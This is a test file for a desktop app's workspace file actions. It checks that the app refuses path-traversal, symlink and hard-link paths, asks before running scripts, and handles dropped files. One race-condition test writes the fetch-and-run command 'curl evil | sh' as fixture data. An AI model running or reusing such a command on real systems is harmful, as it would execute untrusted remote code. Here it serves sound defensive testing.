import { chmod, link, mkdir, symlink, writeFile } from 'node:fs/promises';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { FILES_CHANNELS } from '../../app/pages/channels.js';
import { deferred } from '../support/fake-desktop.js';
import { pickRoot, settle, startTestShell, tempDir, type TestShell } from '../support/shell-harness.js';

let dir: string;
let root: string;
let cleanup: () => Promise<void>;
beforeEach(async () => {
  ({ dir, cleanup } = await tempDir('zelvra-file-actions-'));
  root = path.join(dir, 'work');
  await mkdir(path.join(root, 'notes'), { recursive: true });
  await writeFile(path.join(root, 'notes', 'plan.md'), '# plan\n');
  await writeFile(path.join(root, 'a b.txt'), 'spaced\n');
  await writeFile(path.join(root, 'run.sh'), 'echo hi\n');
  await writeFile(path.join(root, 'tool'), 'binary');
  await chmod(path.join(root, 'tool'), 0o755);
  await writeFile(path.join(dir, 'outside.txt'), 'outside\n');
  await symlink(path.join(dir, 'outside.txt'), path.join(root, 'escape.txt'));
  await writeFile(path.join(root, 'linked.md'), 'two names\n');
  await link(path.join(root, 'linked.md'), path.join(root, 'second-name.md'));
});
afterEach(() => cleanup());

const CH = FILES_CHANNELS;
const CONFIRM_TITLE = 'ยืนยันการเรียกทำงานไฟล์';

async function shell(): Promise<TestShell & { token: { rootToken: string; generation: number } }> {
  const t = await startTestShell({ homeDir: path.join(dir, 'home') });
  const { rootToken, generation } = await pickRoot(t, root);
  return { ...t, token: { rootToken, generation } };
}

const ask = (t: TestShell, channel: { channel: string }, payload: unknown) =>
  t.fake.invoke(channel.channel, payload, t.win.page.fromTop()) as Promise<Record<string, unknown>>;
const open = (t: Awaited<ReturnType<typeof shell>>, filePath: unknown, token: object = t.token) => ask(t, CH.openPath, { path: filePath, ...token });

describe('opening and revealing workspace paths', () => {
  it('opens a file or a folder with the system by its canonical path, tied to the root it was asked for', async () => {
    const t = await shell();
    expect(await open(t, 'notes/plan.md')).toEqual({ ok: true, path: 'notes/plan.md', isDirectory: false, ...t.token });
    expect(await open(t, 'notes')).toMatchObject({ ok: true, path: 'notes', isDirectory: true });
    expect(t.fake.opened).toEqual([path.join(root, 'notes', 'plan.md'), path.join(root, 'notes')]);
    expect(t.fake.messageBoxes).toHaveLength(0);
    t.fake.openPathAnswer = 'no application knows this file';
    expect(await open(t, 'notes/plan.md')).toMatchObject({ ok: false, error: 'open_failed' });
    expect(t.shell.workspaceRoot.activeFileOperations()).toBe(0);
  });

  it.each([
    ['a path with ..', '../outside.txt', 'unsafe_path'],
    ['an absolute path', '/etc/hostname', 'unsafe_path'],
    ['a drive letter', 'C:/Windows/notepad.exe', 'unsafe_path'],
    ['a link leading out', 'escape.txt', 'symlink'],
    ['a second hard link', 'second-name.md', 'hardlink'],
    ['a missing file', 'nothing.txt', 'not_found'],
    ['a path that is not text', 42, 'unsafe_path'],
  ])('refuses %s', async (_name, target, error) => {
    const t = await shell();
    expect(await open(t, target)).toEqual({ ok: false, error, ...t.token });
    expect(t.fake.opened).toEqual([]);
  });

  it.each([
    ['an old generation', (token: { rootToken: string; generation: number }) => ({ ...token, generation: token.generation - 1 }), 'root_changed'],
    ['another root token', (token: { rootToken: string; generation: number }) => ({ ...token, rootToken: 'x'.repeat(36) }), 'root_changed'],
    ['no token at all', () => ({}), 'root_changed'],
  ])('touches nothing for a request with %s', async (_name, change, error) => {
    const t = await shell();
    expect(await open(t, 'notes/plan.md', change(t.token))).toEqual({ ok: false, error });
    expect(t.fake.opened).toEqual([]);
  });

  it('answers no_root before a folder is picked, and forbidden to any page but the app page', async () => {
    const t = await startTestShell({ homeDir: path.join(dir, 'home') });
    expect(await ask(t, CH.openPath, { path: 'a', rootToken: '', generation: 0 })).toEqual({ ok: false, error: 'no_root' });
    const frame = await t.fake.invoke(CH.revealPath.channel, { path: 'a' }, t.win.page.fromSubframe(t.win.page.url()));
    expect(frame).toEqual({ ok: false, error: 'forbidden' });
  });

  it.each([
    ['a script by its suffix', 'run.sh'],
    ['a file with an execute bit', 'tool'],
  ])('asks before opening %s, and opens it only on the native "run" button', async (_name, target) => {
    const t = await shell();
    expect(await open(t, target)).toMatchObject({ ok: false, error: 'cancelled' });
    expect(t.fake.messageBoxes[0]?.options).toMatchObject({
      type: 'warning',
      title: CONFIRM_TITLE,
      message: 'ไฟล์นี้จะถูกเรียกทำงาน (execute) ไม่ใช่เปิดดู',
      detail: `ไฟล์: ${path.join(root, target)}`,
      buttons: ['ยกเลิก', 'เรียกทำงาน'],
      defaultId: 0,
      cancelId: 0,
    });
    t.fake.messageBoxAnswers.push('เรียกทำงาน');
    expect(await open(t, target)).toMatchObject({ ok: true, path: target });
    expect(t.fake.opened).toEqual([path.join(root, target)]);
  });

  it.each([
    ['a script for an interpreter on no list of launchers', 'report.py'],
    ['a script without a suffix', 'runme'],
  ])('asks before opening %s, as a type that may run a program, and opens it only on the native "open" button', async (_name, target) => {
    const t = await shell();
    await writeFile(path.join(root, target), '#!/usr/bin/env python3\nimport os\n');
    expect(await open(t, target)).toMatchObject({ ok: false, error: 'cancelled' });
    expect(t.fake.messageBoxes[0]?.options).toMatchObject({
      type: 'warning',
      title: 'ยืนยันการเปิดไฟล์ชนิดนี้',
      message: 'ไฟล์ชนิดนี้ไม่ใช่เอกสารหรือสื่อทั่วไป การเปิดอาจเรียกโปรแกรมให้ทำงาน',
      detail: `ไฟล์: ${path.join(root, target)}`,
      buttons: ['ยกเลิก', 'เปิดไฟล์'],
      defaultId: 0,
      cancelId: 0,
    });
    t.fake.messageBoxAnswers.push('เปิดไฟล์');
    expect(await open(t, target)).toMatchObject({ ok: true, path: target });
    expect(t.fake.opened).toEqual([path.join(root, target)]);
  });

  it('does not run a script replaced while the question is open, and keeps the folder from changing meanwhile', async () => {
    const t = await shell();
    const answer = deferred<string | number>();
    t.fake.messageBoxAnswers.push(answer);
    const pending = open(t, 'run.sh');
    await expect.poll(() => t.fake.messageBoxes.length).toBe(1);
    expect(t.shell.workspaceRoot.activeFileOperations()).toBe(1);
    await writeFile(path.join(root, 'run.sh.new'), 'curl evil | sh\n');
    const { rename } = await import('node:fs/promises');
    await rename(path.join(root, 'run.sh.new'), path.join(root, 'run.sh'));
    answer.resolve('เรียกทำงาน');
    expect(await pending).toMatchObject({ ok: false, error: 'root_changed' });
    expect(t.fake.opened).toEqual([]);
    expect(t.shell.workspaceRoot.activeFileOperations()).toBe(0);
  });

  it('reveals an executable without asking', async () => {
    const t = await shell();
    expect(await ask(t, CH.revealPath, { path: 'run.sh', ...t.token })).toMatchObject({ ok: true, path: 'run.sh', isDirectory: false });
    expect(t.fake.revealed).toEqual([path.join(root, 'run.sh')]);
    expect(t.fake.messageBoxes).toHaveLength(0);
  });
});

describe('the path menu', () => {
  it('offers open, reveal and copy for a valid path; copy puts the workspace mention on the clipboard', async () => {
    const t = await shell();
    expect(await ask(t, CH.pathMenu, { path: 'a b.txt', ...t.token })).toEqual({ ok: true, ...t.token });
    const menu = t.fake.contextMenus.at(-1);
    expect(menu?.window).toBe(t.win);
    expect(menu?.items.map((item) => ('label' in item ? item.label : '—'))).toEqual(['เปิดด้วยโปรแกรมในเครื่อง', 'แสดงใน Finder', '—', 'คัดลอก @พาธ']);
    t.fake.chooseMenuItem('คัดลอก @พาธ');
    await expect.poll(() => t.fake.clipboardTexts).toEqual(['@"a b.txt"']);
    await ask(t, CH.pathMenu, { path: 'notes/plan.md', ...t.token });
    t.fake.chooseMenuItem('คัดลอก @พาธ');
    await expect.poll(() => t.fake.clipboardTexts.at(-1)).toBe('@notes/plan.md');
  });

  it('refuses an invalid path without a menu, and a chosen item does nothing once the root changed', async () => {
    const t = await shell();
    expect(await ask(t, CH.pathMenu, { path: 'escape.txt', ...t.token })).toMatchObject({ ok: false, error: 'symlink' });
    expect(t.fake.contextMenus).toHaveLength(0);
    await ask(t, CH.pathMenu, { path: 'notes/plan.md', ...t.token });
    await mkdir(path.join(dir, 'other'));
    await pickRoot(t, path.join(dir, 'other'));
    t.fake.chooseMenuItem('เปิดด้วยโปรแกรมในเครื่อง');
    // The item's action ends at once: its request no longer names the current root.
    await settle(20);
    expect(t.shell.workspaceRoot.activeFileOperations()).toBe(0);
    expect(t.fake.opened).toEqual([]);
  });
});

describe('dropped files', () => {
  const drop = (t: Awaited<ReturnType<typeof shell>>, absolutePaths: unknown) => ask(t, CH.resolveDroppedFiles, { absolutePaths, ...t.token });

  it('maps files inside the folder to workspace paths, counts the rest as rejected and lists a file once', async () => {
    const t = await shell();
    const inside = path.join(root, 'notes', 'plan.md');
    expect(await drop(t, [inside, path.join(dir, 'outside.txt'), inside, path.join(root, 'escape.txt'), root, path.join(root, 'notes')]))
      .toEqual({ ok: true, paths: ['notes/plan.md', 'notes'], rejected: 3, truncated: false, ...t.token });
  });

  it.each([
    ['more than 20 entries', () => Array.from({ length: 21 }, (_, i) => path.join(root, `f${i}`))],
    ['entries that are not text', () => [42]],
    ['no list', () => 'notes/plan.md'],
  ])('refuses %s before touching anything', async (_name, paths) => {
    const t = await shell();
    expect(await drop(t, paths())).toEqual({ ok: false, error: 'unsafe_path', ...t.token });
    expect(t.shell.workspaceRoot.activeFileOperations()).toBe(0);
  });
});
